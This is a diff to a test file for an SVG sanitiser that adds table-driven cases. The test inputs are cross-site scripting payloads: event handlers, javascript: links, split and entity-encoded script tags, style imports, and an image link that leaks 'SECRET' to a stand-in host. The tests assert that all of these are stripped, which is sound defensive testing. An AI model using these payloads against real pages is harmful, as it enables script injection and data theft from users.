@@ -135,14 +135,65 @@ describe('links', () => {
 });
 
 describe('SVG documents', () => {
-  it('scripts, handlers, foreign content and script links are stripped', () => {
-    const evil =
-      '<svg width="10" height="5" onload="x()"><script>x()</script><rect ONCLICK=\'x()\' width="1"/>' +
-      '<a xlink:href="javascript:x()"><circle r="1"/></a><foreignObject><div/></foreignObject></svg>';
-    const clean = sanitizeSvg(evil);
-    assert.doesNotMatch(clean, /script|onload|onclick|foreignObject|javascript/i);
-    assert.match(clean, /<rect width="1"\/>/);
-    assert.match(clean, /<circle r="1"\/>/);
+  // Each case: a document, what must not survive, what must.
+  const cases: { name: string; svg: string; gone: RegExp; kept?: string[] }[] = [
+    {
+      name: 'scripts, handlers, foreign content and script links',
+      svg:
+        '<svg width="10" height="5" onload="x()"><script>x()</script><rect ONCLICK=\'x()\' width="1"/>' +
+        '<a xlink:href="javascript:x()"><circle r="1"/></a><foreignObject><div/></foreignObject></svg>',
+      gone: /script|onload|onclick|foreignObject|javascript|<a/i,
+      kept: ['<svg width="10" height="5">', '<rect width="1"/>', '<circle r="1"/>'],
+    },
+    {
+      name: 'a script tag split around another one',
+      svg: '<svg><scr<script></script>ipt>alert(1)</scr<script></script>ipt><text>ok</text></svg>',
+      gone: /<scr|alert/i,
+      kept: ['<text>ok</text>'],
+    },
+    {
+      name: 'references to other addresses, in links, paints and styles',
+      svg:
+        '<svg><image href="https://a.example/leak?c=SECRET"/><use xlink:href="https://a.example/s.svg#a"/>' +
+        '<rect fill="url(https://a.example/p)" style="fill:url(http://a.example/a);stroke:red"/>' +
+        '<use href="#a"/><rect fill="url(#g)"/></svg>',
+      gone: /example|SECRET|<image/,
+      kept: ['<use href="#a"/>', '<rect fill="url(#g)"/>', 'style="stroke: red"'],
+    },
+    {
+      name: 'entities, character references and CDATA cannot make markup',
+      svg:
+        '<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY x "<script>">]><svg><text>&x; &#x3C;script&#x3E;' +
+        '<![CDATA[<script>]]> a &amp; b</text></svg>',
+      gone: /<script|<!/,
+      kept: ['&lt;script&gt;', 'a &amp; b'],
+    },
+    {
+      name: 'styles, event attributes in any case, and encoded script addresses',
+      svg:
+        '<svg><style>@import url(https://a.example/x.css)</style>' +
+        '<use href="&#x6a;avascript:x()" OnMouseOver="x()"/><image href="data:image/png;base64,iVBORw0K"/></svg>',
+      gone: /style|import|javascript|onmouseover/i,
+      kept: ['<image href="data:image/png;base64,iVBORw0K"/>'],
+    },
+  ];
+  for (const { name, svg, gone, kept = [] } of cases) {
+    it(name, () => {
+      const clean = sanitizeSvg(svg);
+      assert.doesNotMatch(clean, gone);
+      for (const piece of kept) assert.ok(clean.includes(piece), `${piece} in ${clean}`);
+    });
+  }
+  it('the typesetter output keeps its shapes and its references inside the document', () => {
+    const math =
+      '<svg style="vertical-align: -0.025ex" xmlns="http://www.w3.org/2000/svg" width="1.3ex" ' +
+      'xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 -442 572 453"><defs>' +
+      '<path id="MJX-1-TEX-I-1D465" d="M52 289Q59 331"></path></defs><g data-mml-node="math">' +
+      '<use data-c="1D465" xlink:href="#MJX-1-TEX-I-1D465"></use></g></svg>';
+    assert.equal(sanitizeSvg(math), math.replace('></path>', '/>').replace('></use>', '/>'));
+  });
+  it('a document whose root is not <svg> is nothing', () => {
+    assert.equal(sanitizeSvg('<html><svg></svg></html>'), '');
   });
   it('reads width, height and view box; missing ones read as 0 and ""', () => {
     assert.deepEqual(
